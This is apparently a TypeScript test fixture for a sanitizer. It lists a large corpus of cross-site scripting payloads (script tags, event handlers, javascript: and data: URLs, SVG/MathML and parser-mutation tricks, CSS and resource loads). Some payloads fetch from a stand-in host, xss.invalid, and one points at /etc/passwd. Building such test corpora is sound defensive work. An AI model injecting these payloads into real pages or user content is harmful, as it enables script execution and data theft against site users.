// Our own corpus of hostile HTML for every field the app renders as rich text. Each vector, if it ever
// ran, would call `alert`, bump `top.__xss`, or fetch from xss.invalid; the tests count all three.
// Plain web images and media are content the renderer keeps on purpose, so no vector relies on them.

/** Code a vector runs: both a dialog and a window side effect, no quotes so it fits in any attribute. */
const J = 'top.__xss=(top.__xss||0)+1;alert(document.domain)'
/** An address no request may ever reach. */
const U = 'http://xss.invalid/x'
const B64 = (text: string): string => Buffer.from(text, 'utf8').toString('base64')

const scriptForms = [
  `<script>${J}</script>`,
  `<SCRIPT>${J}</SCRIPT>`,
  `<script src=${U}></script>`,
  `<script/x>${J}</script>`,
  `<script type=module>${J}</script>`,
  `<scr<script>ipt>${J}</scr</script>ipt>`,
  `<script>/*<!--*/${J}//--></script>`,
  `<script src="data:,${J}"></script>`,
  `<svg><script>${J}</script></svg>`,
  `<svg><script href="data:,${J}"></script></svg>`,
  `<math><script>${J}</script></math>`,
  `<div><script>${J}</script></div>`,
]

const handlers = [
  `<img src=x onerror=${J}>`,
  `<img src="x" onerror="${J}">`,
  `<IMG SRC=x ONERROR=${J}>`,
  `<img src=x:x onerror=${J}//`,
  `<img/src=x/onerror=${J}>`,
  `<img src=x onerror=&#x74;op.__xss=1;alert(1)>`,
  `<svg onload=${J}>`,
  `<svg><g onload=${J}></g></svg>`,
  `<body onload=${J}>`,
  `<body onpageshow=${J}>`,
  `<input autofocus onfocus=${J}>`,
  `<select autofocus onfocus=${J}></select>`,
  `<textarea autofocus onfocus=${J}></textarea>`,
  `<details open ontoggle=${J}>x</details>`,
  `<video><source onerror=${J}></video>`,
  `<video src=x onerror=${J}></video>`,
  `<audio src=x onerror=${J}></audio>`,
  `<iframe onload=${J}></iframe>`,
  `<marquee onstart=${J}>x</marquee>`,
  `<div onmouseover=${J} style="width:100%;height:400px">hover</div>`,
  `<div tabindex=1 autofocus onfocusin=${J}>x</div>`,
  `<object data=x onerror=${J}></object>`,
  `<style onload=${J}></style>`,
  `<link rel=stylesheet href=x onerror=${J}>`,
  `<picture><source srcset=x><img onerror=${J}></picture>`,
  `<style>@keyframes q{}</style><div style="animation-name:q" onanimationstart=${J}></div>`,
  `<div style="transition:outline 1s" ontransitionend=${J}></div>`,
  `<form onsubmit=${J}><input type=submit></form>`,
  `<frameset onload=${J}>`,
  `<img src=x onerror="${J}" onload="${J}">`,
  `<image src=x onerror=${J}>`,
  `<table background=x onerror=${J}></table>`,
  `<track src=x onerror=${J}>`,
  `<div onpointerenter=${J}>x</div>`,
  `<x onclick=${J} id=xss-click>click</x>`,
]

const schemes = [
  `<a href="javascript:${J}">a</a>`,
  `<a href="JaVaScRiPt:${J}">a</a>`,
  `<a href="&#106;avascript:${J}">a</a>`,
  `<a href="jav&#x09;ascript:${J}">a</a>`,
  `<a href=" javascript:${J}">a</a>`,
  `<a href="javas\0cript:${J}">a</a>`,
  `<a href="vbscript:msgbox(1)">a</a>`,
  `<a href="data:text/html,<script>${J}</script>">a</a>`,
  `<a href="data:text/html;base64,${B64(`<script>${J}</script>`)}">a</a>`,
  `<iframe src="javascript:${J}"></iframe>`,
  `<iframe src="data:text/html,<script>${J}</script>"></iframe>`,
  `<iframe srcdoc="<script>${J}</script>"></iframe>`,
  `<object data="javascript:${J}"></object>`,
  `<object data="data:text/html;base64,${B64(`<script>${J}</script>`)}"></object>`,
  `<embed src="javascript:${J}">`,
  `<embed src="data:image/svg+xml;base64,${B64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${J}"/>`)}">`,
  `<form action="javascript:${J}"><button>go</button></form>`,
  `<button formaction="javascript:${J}">go</button>`,
  `<isindex action="javascript:${J}" type=image>`,
  `<area href="javascript:${J}">`,
  `<base href="javascript:${J}//">`,
  `<img src="javascript:${J}">`,
  `<img src="data:image/svg+xml;base64,${B64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${J}"/>`)}">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${J}">`,
  `<a href="file:///etc/passwd">a</a>`,
]

const svgAndMath = [
  `<svg><animate onbegin=${J} attributeName=x dur=1s>`,
  `<svg><set attributeName=onmouseover to=${J}>`,
  `<svg><a><animate attributeName=href values=javascript:${J} /><text x=20 y=20>x</text></a></svg>`,
  `<svg><a xlink:href="javascript:${J}"><text x=20 y=20>x</text></a></svg>`,
  `<svg><use href="data:image/svg+xml;base64,${B64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${J}"/></svg>`)}#x"></use></svg>`,
  `<svg><foreignObject><img src=x onerror=${J}></foreignObject></svg>`,
  `<svg><image href=x onerror=${J}></image></svg>`,
  `<svg><desc><img src=x onerror=${J}></desc></svg>`,
  `<svg><style><img src=x onerror=${J}></style></svg>`,
  `<svg><title><img src=x onerror=${J}></title></svg>`,
  `<math><mi xlink:href="javascript:${J}">x</mi></math>`,
  `<math><maction actiontype="statusline#" xlink:href="javascript:${J}">x</maction></math>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${J}>`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${J}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${J}>`,
  `<math href="javascript:${J}">x</math>`,
]

const mutations = [
  `<noscript><p title="</noscript><img src=x onerror=${J}>"></noscript>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${J}>">`,
  `<listing>&lt;img src=1 onerror=${J}&gt;</listing>`,
  `<textarea><img title="</textarea><img src=x onerror=${J}>">`,
  `<title><img title="</title><img src=x onerror=${J}>">`,
  `<noembed><img title="</noembed><img src=x onerror=${J}>">`,
  `<xmp><img title="</xmp><img src=x onerror=${J}>">`,
  `<iframe><img title="</iframe><img src=x onerror=${J}>"></iframe>`,
  `<noframes><img title="</noframes><img src=x onerror=${J}>">`,
  `<select><template><style><img src=x onerror=${J}></style></template></select>`,
  `<template><script>${J}</script></template>`,
  `<template><img src=x onerror=${J}></template>`,
  `<!--><img src=x onerror=${J}>-->`,
  `<!-- --!><img src=x onerror=${J}>-->`,
  `<![CDATA[><img src=x onerror=${J}>]]>`,
  `<?xml ?><img src=x onerror=${J}>`,
  `<table><td><style></td><img src=x onerror=${J}></style></td></table>`,
  `<a title="&lt;/a&gt;&lt;img src=x onerror=${J}&gt;">x</a>`,
  `<div id="x"></div><img name=getElementById src=x><form id=__xss><input name=a></form>`,
  `<img name=cookie><img id=defaultView>`,
]

const css = [
  `<div style="background:url(javascript:${J})">x</div>`,
  `<div style="background-image:url(${U})">x</div>`,
  `<div style="background-image:u\\rl(${U})">x</div>`,
  `<div style="list-style-image:url(${U})">x</div>`,
  `<div style="width:expression(${J})">x</div>`,
  `<div style="behavior:url(${U})">x</div>`,
  `<div style="-moz-binding:url(${U}#x)">x</div>`,
  `<style>@import '${U}';</style>`,
  `<style>body{background:url(${U})}</style>`,
  `<link rel=stylesheet href=${U}>`,
  `<div style="position:fixed;inset:0;background:red;z-index:99999">overlay</div>`,
  `<p style="font-family:x;src:url(${U})">x</p>`,
  `<div style="background-image:image-set('${U}' 1x)">x</div>`,
  `<div style="background-image:-webkit-image-set('${U}' 1x)">x</div>`,
  `<div style="content:image('${U}')">x</div>`,
  `<div style="mask-image:cross-fade('${U}', '${U}', 50%)">x</div>`,
]

const loads = [
  `<meta http-equiv="refresh" content="0;url=${U}">`,
  `<base href="${U}/">`,
  `<img srcset="${U} 1x">`,
  `<video poster="${U}"></video>`,
  `<input type=image src=${U}>`,
  `<object data=${U}></object>`,
  `<embed src=${U}>`,
  `<iframe src=${U}></iframe>`,
  `<a ping=${U} href=#>x</a>`,
  `<table background=${U}><tr><td>x</td></tr></table>`,
  `<link rel=prefetch href=${U}>`,
  `<link rel=preload as=image href=${U}>`,
  `<portal src=${U}></portal>`,
]

const broken = [
  `<img src=x onerror=${J}`,
  `<img """><script>${J}</script>">`,
  `<<script>${J}//<</script>`,
  `<img src=x onerror=${J} <b>`,
  `<div<img src=x onerror=${J}>`,
  `</script><script>${J}</script>`,
  `"><script>${J}</script>`,
  `'><img src=x onerror=${J}>`,
  `<a href="x" <img src=x onerror=${J}>>`,
  `<scri\0pt>${J}</scri\0pt>`,
  `<img src=\`x\` onerror=${J}>`,
  `<p>unclosed <b>bold <i>and <img src=x onerror=${J}`,
]

export const XSS_VECTORS: readonly string[] = [...scriptForms, ...handlers, ...schemes, ...svgAndMath, ...mutations, ...css, ...loads, ...broken]

/** The vectors in groups, each closed off so that one that swallows what follows stays in its group. */
export function vectorGroups(size: number): string[][] {
  const groups: string[][] = []
  for (let i = 0; i < XSS_VECTORS.length; i += size) groups.push(XSS_VECTORS.slice(i, i + size))
  return groups
}

export const XSS_HOST = 'xss.invalid'
